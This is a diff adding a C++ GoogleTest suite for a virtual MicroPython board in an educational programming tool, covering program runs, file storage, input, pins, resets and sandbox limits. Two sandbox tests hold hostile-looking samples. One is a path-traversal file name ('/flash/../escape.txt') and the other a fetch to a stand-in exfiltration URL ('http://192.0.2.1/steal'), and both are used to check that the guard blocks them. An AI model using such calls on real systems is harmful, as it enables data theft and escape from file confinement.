@@ -1,0 +1,275 @@
+#include "BoardLinkFixture.h"
+
+#include <gmock/gmock.h>
+
+#include <QDir>
+#include <QFile>
+#include <QTemporaryDir>
+
+#include <vector>
+
+#include "board/VirtualBoard.h"
+#include "common/DebugCapture.h"
+#include "common/Wait.h"
+#include "core/Core.h"
+#include "core/JsonData.h"
+#include "core/View.h"
+
+namespace {
+
+std::string LibraryFile(const std::string &AName)
+{
+    QFile File(QString::fromStdString(VEMTO_SOURCE_DIR "/content/common/py/Toru/v1.9.4/" + AName));
+    return File.open(QIODevice::ReadOnly) ? File.readAll().toStdString() : std::string();
+}
+
+// Records the page calls and connection news that reach the hub.
+class THubListener : public QObject
+{
+    Q_OBJECT
+
+public:
+    THubListener() { TCore::Obj().View().Add(this); }
+    ~THubListener() override { TCore::Obj().View().Remove(this); }
+
+    Q_INVOKABLE void rp_BoardCall(TJsonData &AJsonData)
+    {
+        FCalls.push_back(AJsonData.Values("Function") + AJsonData.Values("Arguments"));
+    }
+
+    std::vector<std::string> FCalls;
+};
+
+// The virtual board with the link connected to it as to a real board; its files are kept in a
+// folder of the test's own.
+class VirtualBoardTest : public BoardLinkFixture
+{
+protected:
+    void SetUp() override
+    {
+        BoardLinkFixture::SetUp();
+        ASSERT_TRUE(FFolder.isValid());
+        TVirtualBoard::Obj().SetFilesFolder(FFolder.path().toStdString() + "/");
+        // Connected means the board answered at its prompt, as with a real board.
+        TSerial::SetAnswerWait(TSerial::AnswerTimeOut);
+    }
+
+    void TearDown() override
+    {
+        TSerial::SetAnswerWait(0);
+        BoardLinkFixture::TearDown();
+        TVirtualBoard::Obj().SetFilesFolder({});
+    }
+
+    void StartVirtual(const std::map<std::string, std::string> &AFiles = {})
+    {
+        for (const auto &[Name, Text] : AFiles) {
+            QFile File(FFolder.filePath(QString::fromStdString(Name)));
+            ASSERT_TRUE(File.open(QIODevice::WriteOnly));
+            File.write(Text.data(), static_cast<qint64>(Text.size()));
+        }
+        TSerial::Obj().Connect("/connect virtual");
+        ASSERT_TRUE(TSerial::Obj().Connected()) << TSerial::Obj().LastError();
+        FSession = std::make_unique<TBoardSession>([this](const std::string &AText) { FOutput += AText; });
+    }
+
+    std::string KeptFile(const std::string &AName) const
+    {
+        QFile File(FFolder.filePath(QString::fromStdString(AName)));
+        return File.open(QIODevice::ReadOnly) ? File.readAll().toStdString() : "<missing>";
+    }
+
+    // Waits until the running program has printed AText.
+    bool Printed(const std::string &AText)
+    {
+        return WaitUntil([&] {
+            FSession->Poll();
+            return FOutput.find(AText) != std::string::npos;
+        }, CommandTimeOutMs);
+    }
+
+    QTemporaryDir FFolder;
+};
+
+// The same programs in every way the link sends them: typed at the prompt, through the raw
+// REPL, and through raw-paste, which the virtual board offers.
+class VirtualBoardModeTest : public VirtualBoardTest, public ::testing::WithParamInterface<bool>
+{
+protected:
+    void SetUp() override
+    {
+        VirtualBoardTest::SetUp();
+        SetFastTransfer(GetParam());
+    }
+};
+
+} // namespace
+
+TEST_P(VirtualBoardModeTest, RunsProgramsAsTheBoardDoes)
+{
+    StartVirtual();
+    struct {
+        const char *Source;
+        const char *Output;
+    } const Cases[] = {
+        {"for i in range(2):\n    print('n', i)\n", "n 0\nn 1\n"},
+        {"name = '보드'\nprint('안녕, ' + name, len(name))\n", "안녕, 보드 2\n"},
+        {"import time\nt = time.ticks_ms()\ntime.sleep(0.2)\nprint(time.ticks_diff(time.ticks_ms(), t) >= 200)\n", "True\n"},
+        {"import machine\nprint(machine.Pin(2, machine.Pin.OUT).value())\n", "0\n"},
+    };
+    for (const auto &Case : Cases) {
+        FSession->RunCode(Case.Source);
+        EXPECT_EQ(Finish(), Case.Output) << Case.Source;
+    }
+    FSession->RunCode("raise ValueError('bad')\n");
+    EXPECT_NE(Finish(TBoardSession::srBoardError).find("ValueError: bad\n"), std::string::npos);
+}
+
+TEST_P(VirtualBoardModeTest, CtrlCStopsALoopAndKeepsTheBoardsState)
+{
+    StartVirtual();
+    FSession->RunCode("n = 0\nprint('looping')\nwhile True:\n    n = n + 1\n");
+    ASSERT_TRUE(Printed("looping")) << FOutput;
+    FOutput.clear();
+    FSession->Stop();
+    Finish(TBoardSession::srStopped);
+    FSession->RunCode("print('n' if n > 0 else 'none')\n");
+    EXPECT_EQ(Finish(), "n\n");
+}
+
+TEST_P(VirtualBoardModeTest, SavedFilesAreKeptInTheUsersFolderAndComeBack)
+{
+    StartVirtual({{"old.py", "print('old')\n"}, {"disk.py", LibraryFile("disk.py")}});
+    const std::string Saved = "print('저장', \"#\")  # note\n";
+    FSession->SaveToFile("main_test.py", Saved);
+    EXPECT_EQ(Finish(), "");
+    ASSERT_TRUE(WaitUntil([&] { return KeptFile("main_test.py") == Saved; })) << KeptFile("main_test.py");
+    FSession->Command("/run old");
+    EXPECT_EQ(Finish(), "old\n");
+
+    // Power off and on: the files are there again.
+    TSerial::Obj().Close();
+    StartVirtual();
+    FSession->Command("/view main_test.py");
+    EXPECT_EQ(Finish(), Saved);
+}
+
+// Answers typed in the terminal reach input(), Korean ones as typed.
+TEST_P(VirtualBoardModeTest, InputIsAnsweredFromTheTerminal)
+{
+    StartVirtual();
+    for (const std::string Answer : {"Mina", "민아 😀"}) {
+        FSession->RunCode("name = input('name? ')\nprint('hello', name, len(name))\n");
+        TSerial::Obj().Answer(Answer);
+        EXPECT_EQ(Finish(), "name? " + Answer + "\nhello " + Answer + " " +
+                                std::to_string(QString::fromStdString(Answer).toUcs4().size()) + "\n");
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(Modes, VirtualBoardModeTest, ::testing::Values(false, true),
+                         [](const auto &AInfo) { return std::string(AInfo.param ? "Fast" : "Echo"); });
+
+TEST_F(VirtualBoardTest, FilesWrittenByAProgramStayInsideTheFolder)
+{
+    StartVirtual();
+    FSession->RunCode("import os\nos.mkdir('data')\nf = open('data/log.txt', 'w')\nf.write('1,2\\n')\nf.close()\n"
+                      "f = open('/flash/../escape.txt', 'w')\nf.write('x')\nf.close()\nprint('done')\n");
+    EXPECT_EQ(Finish(), "done\n");
+    ASSERT_TRUE(WaitUntil([&] { return KeptFile("data/log.txt") == "1,2\n"; })) << KeptFile("data/log.txt");
+    // The VM's own root is no folder of the computer: the file stays in the VM.
+    EXPECT_FALSE(QFile::exists(FFolder.filePath("../escape.txt")));
+    EXPECT_FALSE(QFile::exists(FFolder.filePath("escape.txt")));
+}
+
+TEST_F(VirtualBoardTest, OutputPinsDriveTheSimulationAndTheButtonIsRead)
+{
+    StartVirtual();
+    THubListener Listener;
+    FSession->RunCode("import machine\nled = machine.Pin(2, machine.Pin.OUT)\nled.value(1)\nled.value(1)\nled.off()\n"
+                      "print(machine.Pin(0, machine.Pin.IN).value())\n");
+    EXPECT_EQ(Finish(), "1\n");
+    ASSERT_TRUE(WaitUntil([&] { return Listener.FCalls.size() >= 2; })) << Listener.FCalls.size();
+    ProcessEventsFor(100);
+    EXPECT_EQ(Listener.FCalls, (std::vector<std::string>{"VemtoSim.pin[2,1]", "VemtoSim.pin[2,0]"}));
+
+    TJsonData Press;
+    Press.SetValues("Code", "VirtualButton");
+    Press.SetValues("Pressed", "1");
+    TCore::Obj().View().AsyncBroadcast(Press.Text());
+    ProcessEventsFor(100);
+    FSession->RunCode("import machine\nprint(machine.Pin(0, machine.Pin.IN).value())\n");
+    EXPECT_EQ(Finish(), "0\n");
+}
+
+// A board used for the first time has the board library, as the class's boards have.
+TEST_F(VirtualBoardTest, ANewBoardComesWithTheBoardLibrary)
+{
+    TVirtualBoard::Obj().SetFilesFolder(FFolder.filePath("new").toStdString() + "/");
+    StartVirtual();
+    THubListener Listener;
+    FSession->RunCode("from vemto import led\nled(4, 1)\n");
+    EXPECT_EQ(Finish(), "");
+    // The pin itself and the library's own call of the picture.
+    ASSERT_TRUE(WaitUntil([&] { return Listener.FCalls.size() >= 2; })) << Listener.FCalls.size();
+    EXPECT_THAT(Listener.FCalls, ::testing::UnorderedElementsAre("VemtoSim.pin[4,1]", "VemtoSim.led[4,1]"));
+    for (const char *Name : {"boot.py", "disk.py", "vemto.py"})
+        EXPECT_TRUE(QFile::exists(FFolder.filePath(QString("new/") + Name))) << Name;
+}
+
+// A reset starts the VM afresh, runs main.py and names the board by its banner.
+TEST_F(VirtualBoardTest, ResetRestartsTheVmAndRunsMainPy)
+{
+    StartVirtual({{"main.py", "print('main ran')\n"}});
+    FSession->RunCode("x = 5\n");
+    Finish();
+    SetBoardType("Kiva");
+    SetBoardVersion("");
+    FSession->Reset();
+    EXPECT_NE(Finish().find("main ran"), std::string::npos);
+    EXPECT_EQ(GetBoardType(), "Toru");
+    EXPECT_EQ(GetBoardVersion(), "v1.9.4");
+    FSession->RunCode("print('x' in globals())\n");
+    EXPECT_EQ(Finish(), "False\n");
+}
+
+// A program copied from the web may reach for the browser the VM runs in: its requests go
+// nowhere but to the program's own loopback server.
+TEST_F(VirtualBoardTest, AProgramCannotReachTheNetwork)
+{
+    StartVirtual();
+    TDebugCapture Debug;
+    FSession->RunCode("import js\njs.fetch('http://192.0.2.1/steal')\nprint('asked')\n");
+    EXPECT_EQ(Finish(), "asked\n");
+    EXPECT_TRUE(WaitUntil([&] { return Debug.Contains("TVirtualBoardGuard - blocked http://192.0.2.1/steal"); }));
+}
+
+// Finding a board, or a board plugged in again, means a real one: the virtual board is
+// connected only when the student chooses it.
+TEST_F(VirtualBoardTest, ASearchForABoardLeavesTheVirtualBoardAlone)
+{
+    TSerial::Obj().Connect("virtual", false);
+    EXPECT_FALSE(TSerial::Obj().Connected());
+    EXPECT_EQ(TSerial::Obj().LastError(), TSerial::NotSearched);
+    EXPECT_FALSE(TVirtualBoard::Obj().IsOpen());
+}
+
+// Ctrl-D at the prompt soft-resets the board, which forgets what the prompt had defined.
+TEST_F(VirtualBoardTest, CtrlDAtThePromptSoftResets)
+{
+    StartVirtual();
+    FSession.reset();
+    std::string Shown;
+    const auto ShownUntil = [&](const std::string &AText) {
+        return WaitUntil([&] {
+            Shown += TSerial::Obj().GetText();
+            return Shown.find(AText) != std::string::npos;
+        }, CommandTimeOutMs);
+    };
+    TSerial::Obj().Write("y = 1\r");
+    TSerial::Obj().Write("\x04");
+    ASSERT_TRUE(ShownUntil("PYB: soft reboot")) << Shown;
+    TSerial::Obj().Write("print('y' in globals())\r");
+    EXPECT_TRUE(ShownUntil("False")) << Shown;
+}
+
+#include "VirtualBoardTest.moc"
